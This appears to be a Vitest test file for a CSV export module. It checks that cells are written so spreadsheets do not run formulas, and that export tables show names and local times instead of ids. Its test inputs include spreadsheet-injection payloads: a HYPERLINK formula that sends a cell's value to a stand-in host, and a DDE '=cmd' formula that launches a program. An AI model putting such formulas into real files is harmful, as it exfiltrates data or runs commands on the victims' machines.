import { describe, expect, it } from 'vitest';
import { spreadsheetCell, spreadsheetText } from '../src/csv/spreadsheet';
import { attendeeTable, eventTable, requestTable } from '../src/csv/exporters';

describe('spreadsheetCell', () => {
  it.each<[string, unknown, string]>([
    ['a formula', '=1+2', "'=1+2"],
    [
      'a link that sends a cell away',
      '=HYPERLINK("http://x?"&A1,"Open")',
      `"'=HYPERLINK(""http://x?""&A1,""Open"")"`,
    ],
    ['a plus', '+49 30 1234', "'+49 30 1234"],
    ['a minus', '-2+3', "'-2+3"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', `"'\r=1"`],
    ['a comma', 'Lovelace, Ada', '"Lovelace, Ada"'],
    ['a semicolon', 'a;b', '"a;b"'],
    ['a line break', 'two\nlines', '"two\nlines"'],
    ['plain text', 'Müller 李伟', 'Müller 李伟'],
    ['a formula sign later on', 'a=b', 'a=b'],
    ['nothing', null, ''],
    ['a number', 3, '3'],
  ])('writes %s so that no spreadsheet runs it', (_case, value, cell) => {
    expect(spreadsheetCell(value)).toBe(cell);
  });

  it('starts the file with a byte order mark and ends every line with CRLF', () => {
    expect(
      spreadsheetText(
        ['Name', 'Note'],
        [
          ['Ada', '=1'],
          ['Bob', ''],
        ],
      ),
    ).toBe("\uFEFFName,Note\r\nAda,'=1\r\nBob,\r\n");
  });
});

describe('the export tables', () => {
  const users = {
    'user-ada': { id: 'user-ada', name: 'Ada Lovelace', email: 'ada@example.org' },
  };

  it('name the attendee, type, rooms and speakers instead of their ids', () => {
    const requests = requestTable(
      [
        {
          id: 'req-1',
          _createdDate: '2026-12-20T08:30:00.000Z',
          title: '=cmd|"/c calc"!A1',
          requestType: ['type-parking'],
          requestor: ['user-ada'],
          status: 'Open',
          body: 'Where?',
        },
      ],
      { 'type-parking': { id: 'type-parking', name: 'Parking' } },
      users,
      'Europe/Berlin',
    );
    expect(requests.rows).toEqual([
      [
        '2026-12-20 09:30',
        '=cmd|"/c calc"!A1',
        'Parking',
        'Ada Lovelace',
        'ada@example.org',
        'Open',
        'Where?',
        '',
      ],
    ]);
    const events = eventTable(
      [
        {
          id: 'e1',
          name: 'Opening',
          from: '2026-12-27T10:30:00Z',
          to: '2026-12-27T11:00:00Z',
          room: ['r1'],
          speaker: ['s1', 's-gone'],
          isForPress: true,
        },
      ],
      { r1: { id: 'r1', name: 'Saal 1' } },
      { s1: { id: 's1', name: 'Grace' } },
      'America/New_York',
    );
    expect(events.rows).toEqual([
      [
        'Opening',
        '2026-12-27 05:30',
        '2026-12-27 06:00',
        'America/New_York',
        'Saal 1',
        'Grace, (deleted)',
        'yes',
      ],
    ]);
  });

  it('write the attendees with their press flag as yes or no', () => {
    expect(
      attendeeTable([{ id: 'user-ada', name: 'Ada', email: 'ada@example.org', isPress: true }])
        .rows,
    ).toEqual([['Ada', 'ada@example.org', '', 'yes']]);
  });
});
